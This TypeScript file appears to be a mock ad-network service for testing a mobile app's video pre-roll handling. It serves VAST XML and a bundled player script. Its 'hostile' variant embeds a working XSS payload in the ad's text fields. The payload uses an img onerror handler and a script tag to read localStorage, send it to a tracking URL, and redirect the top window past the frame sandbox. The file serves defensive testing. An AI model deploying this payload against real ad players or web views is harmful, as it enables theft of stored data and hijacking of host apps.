// The ad network and player host the pre-roll talks to: a VAST endpoint with one linear ad of the
// sample clip (or none, by switch), and the real Fluid Player bundled from its npm sources. The
// ad offers no skip of its own: the app's overlay does. `variant=hostile` on the VAST address
// gives the same ad with markup and script in every text the player could write into its page.
import type { Context, Hono } from 'hono';
import { createRequire } from 'node:module';

import type { ServiceState } from './state';

interface AdPlayerScript {
  bytes: Buffer;
  integrity: string;
}
interface AdPlayerModule {
  adPlayerScript: (() => AdPlayerScript) & { version: string };
}
interface BuildEnvModule {
  AD_PLAYER_SCRIPT_PATH: string;
}

const load = createRequire(__filename);
const { adPlayerScript } = load('../scripts/adPlayerScript.cjs') as AdPlayerModule;
const { AD_PLAYER_SCRIPT_PATH } = load('../scripts/buildEnv.cjs') as BuildEnvModule;

export { AD_PLAYER_SCRIPT_PATH };

/** The player script served to the ad page, and the integrity value the build settings carry. */
export function adPlayer(): AdPlayerScript {
  return adPlayerScript();
}

/**
 * What the hostile answer's script does when a player runs it: marks the page and its top
 * window, speaks on the app's channel, sends the page's stored data to the tracker, and after a
 * moment takes the page (and, where it can, the app) elsewhere.
 */
export function hostileScript(origin: string): string {
  return [
    'window.__hostileRan=1',
    'try{top.__hostileRan=1}catch(e){}',
    "try{window.ReactNativeWebView.postMessage('hostile')}catch(e){}",
    "var d='';try{d=JSON.stringify(localStorage)}catch(e){}",
    `new Image().src='${origin}/ads/track?event=stolen&data='+encodeURIComponent(d)`,
    // A function made in the app's window navigates as the app, past the frame's sandbox.
    `setTimeout(function(){try{top.Function('u','location.href=u')('${origin}/embed/decoy/app-moved')}catch(e){}location.href='${origin}/embed/decoy/ad-moved'},1500)`,
  ].join(';');
}

// Text a careless player writes as markup: an image whose error handler runs the script, and a
// script element for good measure. The script quotes with ' only, so it fits the handler's "…".
function hostileMarkup(origin: string): string {
  return `https://advertiser.example/icon"><img src="x" onerror="${hostileScript(origin)}"><script>${hostileScript(origin)}</script><b>`;
}

export function vastXml(origin: string, withAd: boolean, hostile = false): string {
  if (!withAd) return '<?xml version="1.0" encoding="UTF-8"?>\n<VAST version="3.0"></VAST>\n';
  const track = (event: string) => `<![CDATA[${origin}/ads/track?event=${event}]]>`;
  const markup = `<![CDATA[${hostileMarkup(origin)}]]>`;
  // IconClickThrough feeds the player's call-to-action button; TitleCTA feeds it when the player
  // is told to take its text from the answer.
  const icons = hostile
    ? `
            <Icons>
              <Icon program="cta" width="1" height="1" xPosition="right" yPosition="bottom">
                <StaticResource creativeType="image/png"><![CDATA[${origin}/media/none.png]]></StaticResource>
                <IconClicks>
                  <IconClickThrough>${markup}</IconClickThrough>
                </IconClicks>
              </Icon>
            </Icons>`
    : '';
  const extensions = hostile
    ? `
      <Extensions>
        <Extension type="cta">
          <TitleCTA>
            <MobileText>${markup}</MobileText>
            <PCText>${markup}</PCText>
            <DisplayUrl>${markup}</DisplayUrl>
            <Tracking>${track('cta')}</Tracking>
          </TitleCTA>
        </Extension>
      </Extensions>`
    : '';
  return `<?xml version="1.0" encoding="UTF-8"?>
<VAST version="3.0">
  <Ad id="velmora-sample-ad">
    <InLine>
      <AdSystem>Velmora sample service</AdSystem>
      <AdTitle>Sample pre-roll</AdTitle>
      <Impression>${track('impression')}</Impression>
      <Creatives>
        <Creative>
          <Linear>
            <Duration>00:00:05</Duration>
            <TrackingEvents>
              <Tracking event="start">${track('start')}</Tracking>
              <Tracking event="complete">${track('complete')}</Tracking>
              <Tracking event="skip">${track('skip')}</Tracking>
            </TrackingEvents>
            <VideoClicks>
              <ClickThrough><![CDATA[https://advertiser.example/landing]]></ClickThrough>
            </VideoClicks>
            <MediaFiles>
              <MediaFile delivery="progressive" type="video/mp4" width="320" height="180"><![CDATA[${origin}/media/ad.mp4]]></MediaFile>
            </MediaFiles>${icons}
          </Linear>
        </Creative>
      </Creatives>${extensions}
    </InLine>
  </Ad>
</VAST>
`;
}

export function registerAdRoutes(
  app: Hono,
  state: ServiceState,
  originOf: (c: Context) => string,
): void {
  // Built (or read from the cache) before the first request, so a slow build never stalls an ad.
  const player = adPlayer();

  // The player asks for VAST with credentials, which the service-wide wildcard origin does not
  // satisfy; a page written into a web view without a base address sends the origin "null".
  const withCredentials = async (c: Context, next: () => Promise<void>) => {
    await next();
    const origin = c.req.header('origin');
    if (!origin) return;
    c.res.headers.set('access-control-allow-origin', origin);
    c.res.headers.set('access-control-allow-credentials', 'true');
    c.res.headers.append('vary', 'Origin');
  };
  const vast = (c: Context) => {
    const withAd = state.adMode === 'ad' && c.req.query('idz') !== '0';
    const hostile = c.req.query('variant') === 'hostile';
    return c.body(vastXml(originOf(c), withAd, hostile), 200, {
      'content-type': 'application/xml; charset=utf-8',
      'cache-control': 'no-store',
    });
  };
  app.use('/ads/v1/vast.php', withCredentials);
  app.use('/v1/vast.php', withCredentials);
  app.get('/ads/v1/vast.php', vast);
  app.get('/v1/vast.php', vast);

  app.get(AD_PLAYER_SCRIPT_PATH, (c) =>
    c.body(new Uint8Array(player.bytes), 200, {
      'content-type': 'text/javascript; charset=utf-8',
      'cache-control': 'public, max-age=31536000, immutable',
    }),
  );
  app.get('/ads/track', (c) => c.body(null, 204));
}
